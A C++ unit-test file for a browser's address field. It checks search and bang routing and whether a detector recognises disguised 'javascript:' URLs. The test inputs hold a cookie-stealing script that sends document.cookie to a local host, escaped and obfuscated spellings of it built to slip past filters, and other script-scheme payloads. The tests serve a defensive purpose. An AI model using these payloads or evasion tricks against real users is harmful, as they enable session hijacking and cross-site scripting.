/*
 * Checks what becomes of a text typed into the address field: the start page, a search inside the
 * app, an address to load, or nothing. decide() flattens the plan's variant into a Decision, so
 * that table rows can name a kind and one expected string. The other half of the tests is about
 * isScriptAddress(), which must recognise a "javascript:" address in any disguise and yet leave
 * ordinary addresses alone. The disguised spellings go through decide() too, to show that they end
 * as a search.
 */
#include "base/UnicodeText.h"
#include "base/WebScheme.h"
#include "engine/policy/HxSearchPlan.h"

#include <gtest/gtest.h>

using namespace sorvanite;

namespace {

enum class Kind { startPage, inAppSearch, load, nothing };

// query is filled for inAppSearch only and url for load only; the other kinds leave both empty.
// Check the kind before reading url.
struct Decision {
    Kind kind;
    std::string query;
    std::optional<Url> url;
};

Decision decide(std::string_view input, AnonymousSearchProvider provider, std::string_view searxng,
                const SearchServiceHosts& hosts = {})
{
    // The plan is local, so the query or address is copied into the Decision before the plan goes
    // away.
    auto plan = HxSearchPlan::forQuery(input, provider, searxng, hosts);
    if (std::holds_alternative<HxSearchPlan::ShowStartPage>(plan.value))
        return {Kind::startPage, {}, std::nullopt};
    if (auto* search = std::get_if<HxSearchPlan::RunInAppSearch>(&plan.value))
        return {Kind::inAppSearch, search->query, std::nullopt};
    if (auto* load = std::get_if<HxSearchPlan::Load>(&plan.value))
        return {Kind::load, {}, load->address};
    // Reached when the plan holds none of the three alternatives above. No table row expects this
    // kind, so such a plan fails its row.
    return {Kind::nothing, {}, std::nullopt};
}

struct AddressCase {
    const char* input;
    AnonymousSearchProvider provider;
    Kind kind;
    const char* expected; // the address to load, or the query to search
};

} // namespace

TEST(AddressFieldRulesTest, DecidesBangAddressHostOrSearchInThatOrder)
{
    using enum AnonymousSearchProvider;
    const AddressCase cases[] = {
        {"", hxAnon, Kind::startPage, ""},
        {" \n\t ", hxAnon, Kind::startPage, ""},
        {"example.com", hxAnon, Kind::load, "https://example.com"},
        {"  example.com/path?x=1 \n", hxAnon, Kind::load, "https://example.com/path?x=1"},
        {"127.0.0.1:8080", hxAnon, Kind::load, "https://127.0.0.1:8080"},
        {"http://127.0.0.1:8080/a", hxAnon, Kind::load, "http://127.0.0.1:8080/a"},
        {"ftp://files.example/x", hxAnon, Kind::load, "ftp://files.example/x"},
        {"myhost:8080", hxAnon, Kind::inAppSearch, "myhost:8080"},
        {"localhost", hxAnon, Kind::inAppSearch, "localhost"},
        {"quantum safe tls", hxAnon, Kind::inAppSearch, "quantum safe tls"},
        {"what is example.com", hxAnon, Kind::inAppSearch, "what is example.com"},
        {"quantum tls", brave, Kind::load, "https://search.brave.com/search?q=quantum%20tls"},
        {"quantum", duckduckgo, Kind::load, "https://duckduckgo.com/?q=quantum&kae=d&kp=-2&k1=-1"},
        {"quantum", searxng, Kind::load, "https://searx.be/search?q=quantum"},
        {"!w Jupiter", hxAnon, Kind::load, "https://en.wikipedia.org/w/index.php?search=Jupiter"},
        {"!gh", brave, Kind::load, "https://github.com"},
        {"!hx lattice crypto", brave, Kind::inAppSearch, "lattice crypto"},
        {"!ddg cats", hxAnon, Kind::load, "https://duckduckgo.com/?q=cats&kae=d&kp=-2&k1=-1"},
        {"!nosuchbang x.y", hxAnon, Kind::inAppSearch, "!nosuchbang x.y"},
    };
    for (const auto& testCase : cases) {
        // Names the input in each failure message; without it, a failure inside the loop would not
        // tell which row it came from.
        SCOPED_TRACE(testCase.input);
        auto decision = decide(testCase.input, testCase.provider, "https://searx.be/search");
        ASSERT_EQ(decision.kind, testCase.kind);
        if (decision.kind == Kind::load) {
            ASSERT_TRUE(decision.url);
            EXPECT_EQ(decision.url->absoluteString(), testCase.expected);
        } else if (decision.kind == Kind::inAppSearch) {
            EXPECT_EQ(decision.query, testCase.expected);
        }
    }
}

TEST(AddressFieldRulesTest, BangsAndSearchesUseTheGivenServiceHosts)
{
    SearchServiceHosts hosts;
    // The given host may carry a port and replaces the host part alone: path and query stay as in
    // the table above, "/w/index.php?search=Jupiter".
    hosts.wikipedia = "127.0.0.1:4443";
    hosts.braveSearch = "127.0.0.1:4444";
    auto bang = decide("!w Jupiter", AnonymousSearchProvider::hxAnon, "", hosts);
    ASSERT_TRUE(bang.url);
    EXPECT_EQ(bang.url->absoluteString(), "https://127.0.0.1:4443/w/index.php?search=Jupiter");
    auto search = decide("x y", AnonymousSearchProvider::brave, "", hosts);
    ASSERT_TRUE(search.url);
    EXPECT_EQ(search.url->absoluteString(), "https://127.0.0.1:4444/search?q=x%20y");
}

// Every spelling of a "javascript:" address that a web engine would run is text to search for,
// never an address to load, whatever provider is chosen.
TEST(AddressFieldRulesTest, AJavascriptAddressIsSearchedForNeverLoaded)
{
    // The script holds a complete http address with a port, so the forms also contain something
    // that looks fit to load.
    const std::string steal = "fetch(\"http://127.0.0.1:8080/x?c=\"+document.cookie)";
    // The disguises are upper and mixed case, leading blanks or a control character, tabs and line
    // breaks inside the scheme, which URL parsers drop, and percent escapes. "%6A" is "j", and
    // "%253A" needs two decodings: first "%3A", then ":".
    const std::string forms[] = {
        "javascript:" + steal,
        "JAVASCRIPT:" + steal,
        "JavaScript:" + steal,
        "   javascript:" + steal,
        " \t\njavascript:" + steal,
        "javascript://%0A" + steal,
        "javascript:fetch(%22http://127.0.0.1:8080/x?c=%22+document.cookie)",
        "javascript%3A" + steal,
        "%6Aavascript:" + steal,
        "%4A%41%56%41%53%43%52%49%50%54%3A" + steal,
        "javascript%253A" + steal,
        "java\tscript:" + steal,
        "java\nscript:" + steal,
        "java\r\nscript:" + steal,
        "javascript\t:" + steal,
        std::string("\x01javascript:") + steal,
        "javascript:alert(1)",
        "javascript:void(location='https://example.org/')",
    };
    for (const auto& form : forms) {
        SCOPED_TRACE(::testing::PrintToString(form));
        EXPECT_TRUE(isScriptAddress(form));
        for (auto provider : {AnonymousSearchProvider::hxAnon, AnonymousSearchProvider::brave}) {
            auto decision = decide(form, provider, "https://searx.be/search");
            if (provider == AnonymousSearchProvider::hxAnon) {
                ASSERT_EQ(decision.kind, Kind::inAppSearch);
                // The search gets the text as typed, trimmed but not decoded: a form with "%3A"
                // keeps its escape.
                EXPECT_EQ(decision.query, UnicodeText::trimmed(form));
            } else {
                // The provider's results page for the text, never the text itself.
                ASSERT_EQ(decision.kind, Kind::load);
                EXPECT_TRUE(decision.url->absoluteString().starts_with("https://search.brave.com/search?q="))
                    << decision.url->absoluteString();
            }
        }
    }
}

// Only the start of a text decides whether it is a script address, however long the text and
// however its escapes nest: a page's own address of a mebibyte is read as quickly as a short one,
// and a scheme hidden deeper than the check reads counts as a script address.
TEST(AddressFieldRulesTest, AnyTextIsCheckedForTheScriptSchemeByItsStartAlone)
{
    const std::size_t mebibyte = 1024 * 1024;
    auto repeated = [](std::string_view piece, std::size_t count) {
        std::string text;
        // The final size is known, so up to half a million appends run without growing the string
        // again.
        text.reserve(piece.size() * count);
        for (std::size_t i = 0; i < count; ++i)
            text += piece;
        return text;
    };
    // "%" followed by `depth` - 1 times "25" and then the escape of "j": "j" after `depth` decodings.
    auto nestedJ = [&repeated](std::size_t depth) { return "%" + repeated("25", depth - 1) + "6Aavascript:alert(1)"; };
    // The name stands in for the text in failure messages, as some of the texts are a mebibyte
    // long.
    struct Row {
        std::string name;
        std::string text;
        bool isScript;
    };
    // For nestedJ(2) the text starts with "%256A", which decodes to "%6A" and then to "j". When
    // the passes run out while the start is still escaped, the answer is true: that is why the
    // deeply nested "%41bc" counts as a script address although it would end as "Abc". In the
    // "https" rows the scheme is plain from the start, so the escapes behind it do not matter.
    // "%zz" is not a valid escape, stays as it is and gives false.
    const std::vector<Row> rows = {
        {"a page's address whose query nests escapes for a mebibyte", "https://a/?q=%25" + repeated("25", mebibyte / 2),
         false},
        {"a mebibyte of escapes after the host", "https://example.org/" + repeated("%41", mebibyte / 3), false},
        {"a mebibyte of escaped escapes in the path", "https://example.org/" + repeated("%2525", mebibyte / 5), false},
        {"a script address with a mebibyte of script", "javascript:" + repeated("a", mebibyte), true},
        {"an escaped colon with a mebibyte after it", "javascript%3A" + repeated("%25", mebibyte / 3), true},
        {"the scheme nested two deep", nestedJ(2), true},
        {"the scheme nested as deep as the check reads", nestedJ(scriptAddressDecodingPasses), true},
        {"the scheme nested deeper than the check reads", nestedJ(scriptAddressDecodingPasses + 1), true},
        {"the scheme nested a mebibyte deep", nestedJ(mebibyte / 2), true},
        {"a mebibyte of nested escapes of an ordinary letter", "%" + repeated("25", mebibyte / 2) + "41bc", true},
        {"a mebibyte of blanks before the scheme", repeated(" ", mebibyte) + "javascript:alert(1)", true},
        {"a mebibyte of tabs inside the scheme", "java" + repeated("\t", mebibyte) + "script:alert(1)", true},
        {"a mebibyte of escaped tabs inside the scheme", "java" + repeated("%09", mebibyte / 3) + "script:alert(1)", true},
        {"a mebibyte of escapes that decode to nothing new", "%zz" + repeated("%zz", mebibyte / 3), false},
        {"a short text with blanks only", "   ", false},
        {"an escape cut at the end of a short text", "%6", false},
        {"a local file's address", "file:///home/user/%2525notes.html", false},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        EXPECT_EQ(isScriptAddress(row.text), row.isScript);
    }
}

TEST(AddressFieldRulesTest, OnlyTheJavascriptSchemeCountsAsAScriptAddress)
{
    // Near misses: the scheme in a path or a query, one letter too many at either end, no colon at
    // all, or another scheme. "java script:" differs from the forms with a tab inside, because a
    // blank within the scheme is not dropped.
    const char* others[] = {
        "https://example.org/javascript:alert(1)",
        "https://example.org/?next=javascript:alert(1)",
        "javascripts:alert(1)",
        "java script:alert(1)",
        "xjavascript:alert(1)",
        "javascript",
        "javascript alert",
        "vbscript:msgbox(1)",
        "data:text/html,<script>alert(1)</script>",
        "",
    };
    for (const char* other : others) {
        SCOPED_TRACE(other);
        EXPECT_FALSE(isScriptAddress(other));
    }
    // The same words in the query of a real address must neither stop the load nor be changed on
    // the way.
    auto https = decide("https://example.org/?next=javascript:alert(1)", AnonymousSearchProvider::hxAnon, "");
    ASSERT_EQ(https.kind, Kind::load);
    EXPECT_EQ(https.url->absoluteString(), "https://example.org/?next=javascript:alert(1)");
}
